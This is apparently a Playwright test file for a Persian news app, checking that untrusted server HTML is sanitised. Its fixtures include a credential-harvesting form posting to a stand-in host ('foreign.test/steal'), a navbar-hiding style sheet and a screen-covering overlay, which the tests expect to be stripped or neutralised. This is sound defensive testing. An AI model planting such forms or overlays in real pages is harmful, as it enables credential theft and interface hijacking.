// Server HTML that tries to take over the app: a form that posts elsewhere, a style sheet and a
// fixed box over the whole screen, a link of the class that the router lets through.
import type { Page } from '@playwright/test';
import { SITE, currentPage, expect, framesPassed, openApp, test } from './fixtures';
import { post } from './news-helpers';
import { backButton, screenTitle } from './roles';

const FOREIGN = 'https://foreign.test';

function article(id: number, body: string) {
  return post(id, { content: { rendered: body, protected: false }, link: `${SITE}post-${id}/` });
}

/** Every main-frame navigation and every request to the foreign host. */
function watchLeaks(page: Page): string[] {
  const leaks: string[] = [];
  page.on('request', (r) => {
    if (r.url().startsWith(FOREIGN) || (r.isNavigationRequest() && r.frame() === page.mainFrame()))
      leaks.push(`${r.method()} ${r.url()}`);
  });
  return leaks;
}

/** Whether a tap at the middle of the element reaches it. */
function takesTaps(el: Element): boolean {
  const r = el.getBoundingClientRect();
  const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
  return hit !== null && el.contains(hit);
}

test.describe('server HTML in the app', () => {
  test('a post with a form shows its text but no form or field to send', async ({ page, demo }) => {
    await demo.answer({
      route: 'site:posts',
      body: [
        article(
          1,
          `<p>پیش از فرم</p><form action="${FOREIGN}/steal" method="post"><p>نام کاربری</p>` +
            '<input name="user"><input type="password" name="pass" autocomplete="current-password">' +
            '<select name="s"><option>یک</option></select><textarea name="t"></textarea>' +
            '<button type="submit">ورود</button></form><p>پس از فرم</p>',
        ),
      ],
    });
    await openApp(page, { path: '/news/1/x/' });
    const body = currentPage(page).locator('.news-article-body');
    await expect(body).toContainText('پس از فرم');
    await expect(body).toContainText('نام کاربری');
    await expect(body.locator('form, input, select, textarea, button')).toHaveCount(0);
  });

  for (const [name, html] of [
    // A sheet first in a body is dropped by the HTML parser itself: this one comes later.
    ['a style sheet', '<p>آغاز</p><style>.navbar { display: none !important; }</style>'],
    [
      'a fixed box over the screen',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: #000">پوشش</div>',
    ],
  ]) {
    test(`a post with ${name}: the top bar and the screen’s own controls take taps`, async ({
      page,
      demo,
    }) => {
      await demo.answer({
        route: 'site:posts',
        body: [article(2, `${html}<p style="color: #1e73be; text-align: center">متن خبر</p>`)],
      });
      await openApp(page, { path: '/news/2/x/' });
      const screen = currentPage(page);
      await expect(screen.locator('.news-article-body')).toContainText('متن خبر');
      // The post's own colours stay.
      await expect(screen.locator('.news-article-body p').last()).toHaveCSS(
        'color',
        'rgb(30, 115, 190)',
      );
      const back = backButton(screen);
      await expect(screenTitle(screen)).toBeVisible();
      await expect(back).toBeVisible();
      // Nothing of the post lies over the top bar or over the screen's own share button.
      for (const control of [back, screen.locator('.news-article-share')])
        expect(
          await control.evaluate(takesTaps),
          (await control.getAttribute('class')) ?? undefined,
        ).toBe(true);
      await back.tap();
      await expect(screenTitle(currentPage(page))).toHaveText('صفحه نخست');
    });
  }

  test('an answer’s link of the class "external" leaves the app’s page where it is', async ({
    page,
    demo,
  }) => {
    await demo.answer({
      route: 'site:avada_faq',
      body: [
        {
          id: 1,
          title: { rendered: 'پرسش با پیوند' },
          content: {
            rendered: `<p>ببینید <a class="external" href="${FOREIGN}/away">این صفحه</a></p>`,
          },
          faq_category: [],
        },
      ],
    });
    await openApp(page, { path: '/faqs/' });
    const leaks = watchLeaks(page);
    await page.evaluate(() => ((window as unknown as { __stay: number }).__stay = 1));
    const start = page.url();
    await currentPage(page).locator('.faq-item-header').first().tap();
    const link = currentPage(page).locator('.faq-item-answer a');
    await expect(link).toHaveText('این صفحه');
    await link.tap();
    // The answer's links open outside like every link of server HTML: the router is not asked,
    // the window stays on the app's page and the page itself asks nothing of the foreign host.
    await framesPassed(page);
    expect(
      await page.evaluate(() => {
        type R = { currentRoute: { url: string } };
        return (window as unknown as { app: { views: { main: { router: R } } } }).app.views.main
          .router.currentRoute.url;
      }),
    ).toBe('/faqs/');
    expect(page.url()).toBe(start);
    expect(await page.evaluate(() => (window as unknown as { __stay?: number }).__stay)).toBe(1);
    expect(leaks).toEqual([]);
  });
});
